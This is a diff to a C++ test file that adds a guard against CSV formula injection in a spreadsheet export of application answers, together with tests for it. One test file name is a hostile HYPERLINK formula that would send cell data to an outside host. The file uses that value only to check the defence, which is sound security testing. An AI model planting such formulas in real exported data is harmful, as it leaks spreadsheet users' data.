@@ -113,17 +113,38 @@ TEST(ApplicationReader, LabelsFollowTheForms) {
   }
 }
 
+// The cell a spreadsheet must see for Text: text, never a formula. A cell
+// that would begin with = + - @, a tab or CR, or with ', begins with one '
+// more, and nothing else is changed.
+std::string Safe_Cell(const std::string& text) {
+  bool guarded = !text.empty() && std::string("=+-@\t\r'").find(text[0]) != std::string::npos;
+  return guarded ? "'" + text : text;
+}
+
 // The sheet: one header for every role, a row per file, every answer in its
-// question's column, whatever commas, quotes and spaces it holds.
-TEST(AnswersSheet, EveryAnswerComesBackFromTheCsv) {
+// question's column, whatever commas, quotes and spaces it holds, and every
+// cell of it text to a spreadsheet: answers and file names that begin as
+// formulas do (the random answers often do) each begin with a '.
+TEST(AnswersSheet, EveryAnswerComesBackFromTheCsvAsText) {
   std::mt19937 random(4180);
   std::string sheet = Sheet_Header();
   std::vector<test::Random_Application> applications;
+  const std::vector<std::string> hostile_names = {" a, \"quoted\" name.app",
+                                                  "=HYPERLINK(\"http://x/?\"&B2,\"Click\").app",
+                                                  "+1.app",
+                                                  "-2.app",
+                                                  "@SUM(A1).app",
+                                                  "\t=3.app",
+                                                  "\r=4.app",
+                                                  "'quoted.app",
+                                                  "''twice.app"};
   std::vector<std::string> names;
   for (int i = 0; i < 40; ++i) {
     Role role = All_Roles[i % 4];
     applications.push_back(test::Make_Random_Application(role, random));
-    names.push_back(i == 0 ? " a, \"quoted\" name.app" : "app-" + std::to_string(i) + ".app");
+    names.push_back(i < static_cast<int>(hostile_names.size())
+                        ? hostile_names[static_cast<std::size_t>(i)]
+                        : "app-" + std::to_string(i) + ".app");
     sheet += Sheet_Row(names.back(), Read_Application(applications.back().file));
   }
   auto records = test::Read_Csv(sheet);
@@ -134,23 +155,35 @@ TEST(AnswersSheet, EveryAnswerComesBackFromTheCsv) {
   EXPECT_EQ(header[1], "Role");
   EXPECT_EQ(header[2], "Handle");
   EXPECT_EQ(header.back(), "Personal essay (line 6)");
+  for (std::size_t column = 2; column < header.size(); ++column)
+    EXPECT_EQ(header[column], Sheet_Labels()[column - 2]);
+  int guarded = 0;
   for (std::size_t i = 0; i < applications.size(); ++i) {
     SCOPED_TRACE(names[i]);
     const std::vector<std::string>& row = records[i + 1];
     ASSERT_EQ(row.size(), header.size());
-    EXPECT_EQ(row[0], names[i]);
-    EXPECT_EQ(row[1], test::Role_Name(All_Roles[i % 4]));
+    // What each cell stands for: the name, the role, the answer under its
+    // label or nothing.
+    std::vector<std::string> texts(header.size());
+    texts[0] = names[i];
+    texts[1] = test::Role_Name(All_Roles[i % 4]);
     Application_Reading reading = Read_Application(applications[i].file);
     std::size_t filled = 0;
-    for (std::size_t column = 2; column < header.size(); ++column) {
+    for (std::size_t column = 2; column < header.size(); ++column)
       for (std::size_t a = 0; a < reading.answers.size(); ++a)
         if (header[column] == reading.answers[a].label) {
-          EXPECT_EQ(row[column], applications[i].answers[a]) << header[column];
+          texts[column] = applications[i].answers[a];
           ++filled;
         }
-    }
     EXPECT_EQ(filled, applications[i].answers.size()) << "each answer in one column";
+    for (std::size_t column = 0; column < header.size(); ++column) {
+      EXPECT_EQ(row[column], Safe_Cell(texts[column])) << header[column];
+      EXPECT_EQ(test::Sheet_Text(row[column]), texts[column]) << header[column];
+      guarded += row[column] != texts[column];
+    }
   }
+  // The random answers begin as formulas often enough to matter.
+  EXPECT_GT(guarded, 100);
 }
 
 TEST(AnswersSheet, QuotesOnlyWhatNeedsIt) {
@@ -161,6 +194,15 @@ TEST(AnswersSheet, QuotesOnlyWhatNeedsIt) {
   EXPECT_EQ(Csv_Field(" lead"), "\" lead\"");
   EXPECT_EQ(Csv_Field("trail "), "\"trail \"");
   EXPECT_EQ(Csv_Field("two\r\nlines"), "\"two\r\nlines\"");
+  // A ' in front, quoted as ever where the text needs it.
+  EXPECT_EQ(Csv_Field("=1+2"), "'=1+2");
+  EXPECT_EQ(Csv_Field("-"), "'-");
+  EXPECT_EQ(Csv_Field("'"), "''");
+  EXPECT_EQ(Csv_Field("@x, y"), "\"'@x, y\"");
+  EXPECT_EQ(Csv_Field("\r=1"), "\"'\r=1\"");
+  EXPECT_EQ(Csv_Field("\t=1"), "'\t=1");
+  EXPECT_EQ(Csv_Field(" =1"), "\" =1\"");
+  EXPECT_EQ(Csv_Field("1-2"), "1-2");
 }
 
 // Whatever the editor lets an applicant type into a date or a phone number:
